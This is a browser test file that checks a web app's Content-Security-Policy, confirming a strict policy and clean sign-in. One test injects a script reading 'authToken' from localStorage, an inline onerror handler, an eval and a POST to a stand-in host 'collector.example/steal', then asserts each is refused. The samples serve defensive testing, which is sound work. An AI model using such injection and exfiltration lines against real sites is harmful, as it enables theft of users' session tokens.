// The web build under its Content-Security-Policy: the app signs in and draws Home with nothing
// blocked, while a script put into the page, an inline event handler, eval and a request to
// another host are refused.
import assert from 'node:assert/strict';
import { describe, it } from 'node:test';

import { newPage, screenshot, signIn, suiteStack, text } from './harness.mjs';

const ROW_SPINNER_MS = 2200;

/** Records the page's policy violations as the browser reports them, from the first script on. */
async function watchedPage(browser) {
  const page = await newPage(browser);
  await page.addInitScript(() => {
    window.__violations = [];
    document.addEventListener('securitypolicyviolation', (event) =>
      window.__violations.push({
        directive: event.effectiveDirective,
        blocked: event.blockedURI,
      }),
    );
  });
  return page;
}

const violations = (page) => page.evaluate(() => window.__violations);

/** The policy of the page the server sends, directive by directive. */
function directivesOf(html) {
  const meta = /<meta http-equiv="Content-Security-Policy" content="([^"]*)"/i.exec(html);
  assert.ok(meta, 'the page carries a Content-Security-Policy');
  return Object.fromEntries(
    meta[1].split(';').map((part) => {
      const [name, ...values] = part.trim().split(/\s+/);
      return [name, values];
    }),
  );
}

describe('the web build under its Content-Security-Policy', () => {
  const env = suiteStack();

  it('ships a strict policy and no inline script in its page', async () => {
    const html = await (await fetch(`${env.stack.appUrl}/`)).text();
    const policy = directivesOf(html);
    assert.deepEqual(policy['default-src'], ["'none'"]);
    assert.deepEqual(policy['script-src'], ["'self'"]);
    assert.deepEqual(policy['connect-src'], ["'self'", new URL(env.stack.sandboxUrl).origin]);
    assert.deepEqual(policy['object-src'], ["'none'"]);
    assert.deepEqual(policy['base-uri'], ["'none'"]);
    assert.ok(policy['img-src'].includes(new URL(env.stack.sandboxUrl).origin));
    assert.deepEqual(html.match(/<script(?![^>]*\ssrc=)[^>]*>/gi), null, 'no inline script');
  });

  it('signs in and draws Home with nothing blocked', async () => {
    const page = await watchedPage(env.browser);
    await signIn(page, env.stack.appUrl);
    await text(page, 'View More').waitFor();
    await page.waitForTimeout(ROW_SPINNER_MS);
    await text(page, 'Bitcoin').waitFor();
    // The icon fonts and the coin pictures load after the first screen.
    await page.waitForLoadState('networkidle');
    assert.deepEqual(await violations(page), []);
    await screenshot(page, 'csp-home');
    await page.context().close();
  });

  it('refuses a script put into the page, an inline handler, text as code and another host', async () => {
    const page = await watchedPage(env.browser);
    await signIn(page, env.stack.appUrl);
    await text(page, 'View More').waitFor();
    const ran = await page.evaluate(async () => {
      const script = document.createElement('script');
      script.textContent = 'window.__injected = localStorage.getItem("authToken")';
      document.body.appendChild(script);
      const picture = document.createElement('img');
      picture.setAttribute('onerror', 'window.__handler = true');
      picture.src = 'data:,not-a-picture';
      document.body.appendChild(picture);
      // A text run as code from the page's own timer (the tools' own evaluation may eval).
      setTimeout('window.__evaluated = true', 0);
      const sent = await fetch('https://collector.example/steal', { method: 'POST' }).then(
        () => true,
        () => false,
      );
      await new Promise((resolve) => setTimeout(resolve, 300));
      return {
        script: window.__injected !== undefined,
        handler: window.__handler === true,
        eval: window.__evaluated === true,
        request: sent,
      };
    });
    assert.deepEqual(ran, { script: false, handler: false, eval: false, request: false });
    const refused = (await violations(page)).map((v) => `${v.directive} ${v.blocked}`);
    for (const expected of [
      'script-src-elem inline',
      'script-src-attr inline',
      'script-src eval',
      'connect-src https://collector.example/steal',
    ]) {
      assert.ok(refused.includes(expected), `${expected} among ${refused.join(', ')}`);
    }
    await page.context().close();
  });
});
